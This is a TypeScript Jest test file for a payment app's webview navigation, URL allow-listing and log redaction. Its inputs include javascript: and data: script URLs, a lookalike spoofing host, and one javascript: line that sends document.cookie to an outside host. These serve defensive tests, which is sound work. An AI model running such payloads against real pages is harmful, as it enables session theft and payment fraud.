import { PaymentType, PaymentTypes } from '@/entity/payment-type';
import {
  decideNavigation,
  isOpenablePaymentPage,
  loggedAddress,
  loggedMessage,
  MESSAGE_LOG_LIMIT,
} from './payment-navigation';

const host = 'https://zelvaro.test';
const back = `${host}/payment-result`;

describe('a navigation of the payment page', () => {
  it.each<[string, string, ReturnType<typeof decideNavigation>]>([
    ['paid', `${back}?result=SUCCESS&orderId=3`, { kind: 'result', paid: true }],
    ['another word', `${back}?result=FAIL`, { kind: 'result', paid: false }],
    ['lower case', `${back}?result=success`, { kind: 'result', paid: false }],
    ['an empty value', `${back}?result=`, { kind: 'result', paid: false }],
    [
      'the default port spelt out',
      `${host}:443/payment-result?result=SUCCESS`,
      { kind: 'result', paid: true },
    ],
    ['no result: the page loads', `${back}?orderId=3`, { kind: 'allow' }],
    [
      'another origin, same path and query',
      'https://other.example/payment-result?result=SUCCESS',
      { kind: 'allow' },
    ],
    [
      'the path inside a query',
      'https://other.example/x?u=/payment-result&result=SUCCESS',
      { kind: 'allow' },
    ],
    ['http on the https host', 'http://zelvaro.test/payment-result?result=SUCCESS', { kind: 'allow' }],
    ['another port', `${host}:8443/payment-result?result=SUCCESS`, { kind: 'allow' }],
    [
      'a host that only starts alike',
      'https://zelvaro.test.evil.example/payment-result?result=SUCCESS',
      { kind: 'allow' },
    ],
    ['a longer path', `${back}/x?result=SUCCESS`, { kind: 'allow' }],
    ['the path further down', `${host}/x/payment-result?result=SUCCESS`, { kind: 'allow' }],
    ['the bank page', 'https://bank.example/pay?orderId=3', { kind: 'allow' }],
    ['a script', 'javascript:location.href="/payment-result?result=SUCCESS"', { kind: 'cancel' }],
    ['a script, upper case', ' JavaScript:alert(1)', { kind: 'cancel' }],
    ['an app intent', 'intent://pay#Intent;scheme=bank;end', { kind: 'cancel' }],
    ['a local file', 'file:///data/local/x.html', { kind: 'cancel' }],
    ['inline data', 'data:text/html,<script>1</script>', { kind: 'cancel' }],
  ])('%s', (_, url, decision) => {
    expect(decideNavigation(url, back)).toEqual(decision);
  });

  it.each<[string, boolean]>([
    ['https://bank.example/pay?id=1', true],
    [`${host}/__sample/bank/pay?orderId=1`, true],
    ['http://127.0.0.1:8119/__sample/bank/pay', false],
    ['http://bank.example/pay', false],
    ['javascript:alert(1)', false],
    ['file:///sdcard/pay.html', false],
    ['not an address', false],
  ])('opens %s: %s', (url, openable) => {
    expect(isOpenablePaymentPage(url, host)).toBe(openable);
  });

  it('opens the sample bank on a plain http API host', () => {
    expect(
      isOpenablePaymentPage('http://127.0.0.1:8119/__sample/bank/pay?orderId=1', 'http://127.0.0.1:8119'),
    ).toBe(true);
  });
});

describe('what the log keeps', () => {
  it.each<[string, string]>([
    [`${back}?result=SUCCESS&orderId=3#done`, `${back}?result=***&orderId=***`],
    ['https://bank.example/pay', 'https://bank.example/pay'],
    ['https://user:secret@bank.example/pay?card=4111', 'https://bank.example/pay?card=***'],
    ['javascript:fetch("https://x.example/?c="+document.cookie)', 'javascript:…'],
    ['not an address', '(unreadable address)'],
  ])('%s is logged as %s', (url, logged) => {
    expect(loggedAddress(url)).toBe(logged);
  });

  it('cuts a channel message', () => {
    expect(loggedMessage('ok')).toBe('ok');
    const long = 'я'.repeat(MESSAGE_LOG_LIMIT + 50);
    expect(loggedMessage(long)).toBe(`${'я'.repeat(MESSAGE_LOG_LIMIT)}…`);
  });
});

describe('the codes of the payment types', () => {
  it.each<[PaymentType, string]>([
    [PaymentType.rulerAgromomist, 'RULER_AGRONOMIST'],
    [PaymentType.premiumAccount, 'PREMIUM-ACCOUNT'],
    [PaymentType.premiumPost, 'PREMIUM-POST'],
    [PaymentType.premiumPostRaise, 'PREMIUM-POST-RAISE'],
  ])('%s is %s', (type, code) => {
    expect(PaymentTypes.value(type)).toBe(code);
  });

  it('keeps the order of the types', () => {
    expect(Object.values(PaymentType)).toEqual([
      'rulerAgromomist',
      'premiumAccount',
      'premiumPost',
      'premiumPostRaise',
    ]);
  });
});
